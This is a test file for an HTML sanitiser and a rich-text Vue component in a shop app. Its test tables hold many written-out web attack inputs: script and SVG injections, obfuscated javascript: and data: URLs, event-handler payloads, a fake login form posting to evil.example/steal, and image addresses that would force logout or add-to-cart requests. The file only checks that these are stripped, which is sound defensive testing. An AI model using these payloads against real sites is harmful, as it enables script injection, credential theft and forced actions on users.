import { mount } from '@vue/test-utils'
import { describe, expect, it } from 'vitest'
import RichText from './RichText.vue'
import { sanitize } from './sanitize'

/** Parse the sanitised markup to judge what a browser would build from it. */
function clean(html: string): HTMLElement {
  const box = document.createElement('div')
  // Parsing the output a second time matters: markup that is harmless as a string could still form
  // an unwanted element when a browser reads it.
  box.innerHTML = sanitize(html)
  return box
}

/**
 * Flattens the attributes of all descendants into strings such as "a[rel=noopener noreferrer]", so
 * a failed assertion names the element and attribute that got through.
 */
const everyAttribute = (box: HTMLElement) =>
  [...box.querySelectorAll('*')].flatMap((el) => [...el.attributes].map((a) => `${el.tagName.toLowerCase()}[${a.name}=${a.value}]`))

describe('sanitize: hostile descriptions', () => {
  it.each([
    ['a script tag', '<p>好货</p><script>alert(1)</script>', 'script'],
    ['a script in mixed case', '<ScRiPt>alert(1)</ScRiPt>', 'script'],
    ['a style sheet', '<style>body{display:none}</style><p>x</p>', 'style'],
    ['an iframe', '<iframe src="https://evil.example/"></iframe>', 'iframe'],
    ['a frame set', '<frameset><frame src="https://evil.example/"></frameset>', 'frame'],
    ['an object', '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">', 'object, embed'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example/">', 'meta'],
    ['a base address', '<base href="https://evil.example/">', 'base'],
    ['an SVG with a script', '<svg><script>alert(1)</script><a xlink:href="javascript:alert(1)"><text>x</text></a></svg>', 'svg, script'],
    ['a MathML trick', '<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>', 'math, style, [onerror]'],
  ])('removes %s', (_, html, selector) => {
    const box = clean(html)
    // The selector may be a list, and one match for any of its parts fails the case; the MathML
    // row also looks for a surviving `onerror` on any element.
    expect(box.querySelectorAll(selector)).toHaveLength(0)
  })

  it('removes a fake login form with all its controls, keeping the text around it', () => {
    const box = clean(
      '<p>会员专享</p><form action="https://evil.example/steal" method="post">' +
        '<input name="mobile" placeholder="手机号"><input type="password" name="pwd">' +
        '<select><option>1</option></select><textarea>x</textarea>' +
        '<button type="submit" formaction="https://evil.example/">登录</button></form>',
    )
    expect(box.querySelectorAll('form, input, select, textarea, button')).toHaveLength(0)
    expect(box.textContent).toContain('会员专享')
    // Searching the serialised markup also covers addresses left in attributes of elements that
    // the selector above does not name.
    expect(box.innerHTML).not.toContain('evil.example')
  })

  it('drops every event handler and style attribute, whatever the element', () => {
    const box = clean(
      '<img src="https://shop.example/a.jpg" onerror="alert(1)" ONLOAD="alert(2)">' +
        '<p style="position:fixed;inset:0;z-index:9999" onclick="x()" onmouseover="y()">盖住页面</p>' +
        '<div class="van-overlay" onpointerdown="z()">x</div><a href="https://a.example/" onfocus="q()" autofocus>a</a>',
    )
    const attributes = everyAttribute(box)
    // The "[" in the pattern ties the match to the start of an attribute name, so
    // "img[decoding=async]" passes although its name and value contain other text.
    expect(attributes.filter((a) => /\[(on\w+|style|class)=/.test(a))).toEqual([])
    expect(box.querySelector('p')!.textContent).toBe('盖住页面')
  })

  it.each([
    ['plain', 'javascript:alert(1)'],
    ['mixed case', 'JaVaScRiPt:alert(1)'],
    ['leading blanks', '   javascript:alert(1)'],
    ['a leading control character', '\u0001javascript:alert(1)'],
    ['a tab inside the scheme', 'java\tscript:alert(1)'],
    ['a newline inside the scheme', 'java\nscript:alert(1)'],
    ['an entity for a letter', 'jav&#x61;script:alert(1)'],
    ['an entity for the colon', 'javascript&colon;alert(1)'],
    ['an entity for a tab', 'java&#9;script:alert(1)'],
    ['a data: page', 'data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg=='],
    ['vbscript', 'vbscript:msgbox(1)'],
    ['a blob', 'blob:https://shop.example/1234'],
    ['a file', 'file:///etc/passwd'],
    ['mail', 'mailto:a@b.example'],
    ['a relative path that would move the app', '/index.php/mobile/user/logout'],
    ['an app screen address', '#/pages/public/login'],
  ])('takes the address off a link with %s', (_, href) => {
    // The address sits inside a quoted attribute, so the parser decodes entities before the hook
    // sees them: "jav&#x61;script:" arrives as "javascript:". Tabs and newlines within the scheme
    // are dropped by the URL parser. The two relative addresses fail to parse without a base,
    // which gives a null scheme and loses the `href` as well.
    const box = clean(`<a href="${href}" target="_self">点这里</a>`)
    const link = box.querySelector('a')!
    expect(link.hasAttribute('href')).toBe(false)
    expect(link.hasAttribute('target')).toBe(false)
    // Only the address goes; the element and its text stay, so the description still reads as
    // written.
    expect(link.textContent).toBe('点这里')
  })

  it.each([
    ['https', 'https://shop.example/goods/1.html'],
    ['http in capitals', 'HTTP://shop.example/goods/1.html'],
    ['tel', 'tel:4008001234'],
  ])('keeps a %s link and opens it apart from the app', (_, href) => {
    // The input asks for the opposite `target` and `rel`, which shows that the sanitiser's values
    // replace the ones in the description.
    const link = clean(`<a href="${href}" target="_self" rel="opener">看看</a>`).querySelector('a')!
    // The scheme is lowercased only for the comparison, so "HTTP:" is accepted and the attribute
    // keeps its original spelling.
    expect(link.getAttribute('href')).toBe(href)
    expect(link.getAttribute('rel')).toBe('noopener noreferrer')
    expect(link.getAttribute('target')).toBe('_blank')
  })

  // A picture loads with the viewer's cookies: an address that is not a picture file would act
  // as whoever opens the page (a logout, an add-to-cart) once the backend completes it.
  it.each([
    ['a data: picture', 'data:image/svg+xml;base64,PHN2ZyBvbmxvYWQ9YWxlcnQoMSk+', null],
    ['a javascript: picture', 'javascript:alert(1)', null],
    ['a blob picture', 'blob:https://shop.example/5', null],
    ['an https picture file', 'https://cdn.example/a.jpg', 'https://cdn.example/a.jpg'],
    ['an https picture with a query', 'https://cdn.example/a.PNG?w=750', 'https://cdn.example/a.PNG?w=750'],
    ['an http picture outside the shop folders', 'http://cdn.example/a.jpg', null],
    ['an https address that is no picture file', 'https://cdn.example/a.php', null],
    ['an https address with no file ending', 'https://cdn.example/pic?id=1', null],
    ['an https picture behind a password', 'https://u:p@cdn.example/a.jpg', null],
    ['a shop picture, relative', '/uploads/goods/1.jpg', '/uploads/goods/1.jpg'],
    ['a shop picture the backend completed', 'http://127.0.0.1:8080/static/images/catalogue/goods/1.jpg', 'http://127.0.0.1:8080/static/images/catalogue/goods/1.jpg'],
    ['a shop upload, relative', '/public/upload/goods/2.webp', '/public/upload/goods/2.webp'],
    ['the logout endpoint, relative', '/mobile/user/ajaxlogout', null],
    ['the logout endpoint, completed', 'http://127.0.0.1:8080/mobile/user/ajaxlogout', null],
    ['an add-to-cart address, completed over https', 'https://shop.example/index.php/mobile/cart/add?goods_id=1&num=3', null],
    ['an endpoint given a picture ending', 'https://shop.example/mobile/user/ajaxlogout.jpg', null],
    ['an endpoint in capitals with a picture ending', 'https://shop.example/MOBILE/video/collect.png', null],
    ['a climb out of a shop folder', '/static/images/../../mobile/user/ajaxlogout.jpg', null],
    ['an encoded climb out of a shop folder', '/static/images/..%2f..%2fmobile/user/ajaxlogout.jpg', null],
    ['an encoded dot climb', '/uploads/%2e%2e/mobile/cart/add.jpg', null],
    ['a backslash host', '/\\evil.example/mobile/user/ajaxlogout.jpg', null],
    ['a relative picture outside the shop folders', 'a.jpg', null],
    ['a relative path outside the shop folders', '/other/a.jpg', null],
  ])('%s: src %s is kept as %s; it loads lazily', (_, src, kept) => {
    const img = clean(`<img src="${src}" srcset="data:image/png;base64,AAAA 2x" width="750" height="500" alt="图">`).querySelector('img')!
    expect(img.getAttribute('src')).toBe(kept)
    expect(img.hasAttribute('srcset')).toBe(false)
    expect(img.getAttribute('loading')).toBe('lazy')
    expect([img.getAttribute('width'), img.getAttribute('height'), img.getAttribute('alt')]).toEqual(['750', '500', '图'])
  })

  it.each([
    ['a shop video', '<video src="/static/videos/clip-1.mp4" poster="/static/videos/clip-1.jpg"></video>', 'video', ['/static/videos/clip-1.mp4', '/static/videos/clip-1.jpg']],
    ['an https video with a picture as its poster', '<video src="https://cdn.example/v.webm" poster="https://cdn.example/v.jpg"></video>', 'video', ['https://cdn.example/v.webm', 'https://cdn.example/v.jpg']],
    ['data: sources on a video', '<video src="data:video/mp4;base64,AAAA" poster="javascript:x"></video>', 'video', [null, null]],
    ['a video of an endpoint with a video poster', '<video src="/mobile/video/add_scan_num" poster="https://cdn.example/v.mp4"></video>', 'video', [null, null]],
    ['an audio source that is an endpoint', '<audio><source src="https://shop.example/mobile/cart/add"></audio>', 'source', [null, null]],
  ])('media: %s', (_, html, selector, [src, poster]) => {
    const media = clean(html).querySelector(selector)
    expect([media?.getAttribute('src') ?? null, media?.getAttribute('poster') ?? null]).toEqual([src, poster])
  })

  it.each([
    ['a dialog', '<dialog open><p>中奖了</p></dialog>', 'dialog'],
    ['a popover', '<div popover="manual" id="p">盖住页面</div><a popovertarget="p" popovertargetaction="show">x</a>', '[popover], [popovertarget], [popovertargetaction]'],
    ['a background address', '<table background="/mobile/user/ajaxlogout"><tr><td>x</td></tr></table>', '[background]'],
    ['a ping address', '<a href="https://a.example/" ping="/mobile/user/ajaxlogout">x</a>', '[ping]'],
  ])('removes %s, which would draw over the app or load an address', (_, html, selector) => {
    expect(clean(html).querySelectorAll(selector)).toHaveLength(0)
  })

  it('keeps an ordinary description as it is written', () => {
    // The `tbody` is written out because the HTML parser inserts one into a table without it, and
    // then the exact comparison would fail.
    const html = '<p><strong>产地直发</strong>，<em>新鲜</em>到家</p><ul><li>规格：5斤装</li></ul><table><tbody><tr><td>产地</td><td>云南</td></tr></tbody></table>'
    expect(sanitize(html)).toBe(html)
  })

  it('answers empty text for anything that is not text', () => {
    // Values that are not strings return before DOMPurify is called, so an object is not turned
    // into "[object Object]".
    expect([sanitize(undefined), sanitize(null), sanitize(12), sanitize({ html: '<p>x</p>' }), sanitize('')]).toEqual(['', '', '', '', ''])
  })

  it('stays strict after many uses (the settings are not per call)', () => {
    for (let i = 0; i < 3; i++) sanitize('<p>x</p>')
    expect(clean('<a href="javascript:alert(1)">x</a><img src=/uploads/x.jpg onerror=alert(1)>').innerHTML).toBe('<a>x</a><img src="/uploads/x.jpg" loading="lazy" decoding="async">')
  })
})

describe('RichText', () => {
  it('renders only the sanitised markup', () => {
    // The link's address starts with a blank, so a plain prefix comparison with "javascript:"
    // would miss it.
    const wrapper = mount(RichText, {
      props: { html: '<h3>疯狂购物</h3><img src="https://shop.example/a.jpg" onerror="alert(1)"><script>alert(2)</script><a href=" javascript:alert(3)">x</a>' },
    })
    const root = wrapper.element as HTMLElement
    expect(root.querySelector('h3')!.textContent).toBe('疯狂购物')
    expect(root.querySelectorAll('script')).toHaveLength(0)
    expect(root.querySelector('img')!.hasAttribute('onerror')).toBe(false)
    expect(root.querySelector('a')!.hasAttribute('href')).toBe(false)
  })

  it('follows a new description and shows nothing for none', async () => {
    const wrapper = mount(RichText, { props: { html: '<p>一</p>' } })
    // Awaiting `setProps` lets Vue re-render first; without it the assertions would read the old
    // description.
    await wrapper.setProps({ html: '<p>二</p><iframe src="https://evil.example/"></iframe>' })
    expect(wrapper.html()).toContain('<p>二</p>')
    expect(wrapper.find('iframe').exists()).toBe(false)
    await wrapper.setProps({ html: null })
    // An empty root shows that the previous description was cleared and that null was not printed
    // as text.
    expect((wrapper.element as HTMLElement).innerHTML).toBe('')
  })
})
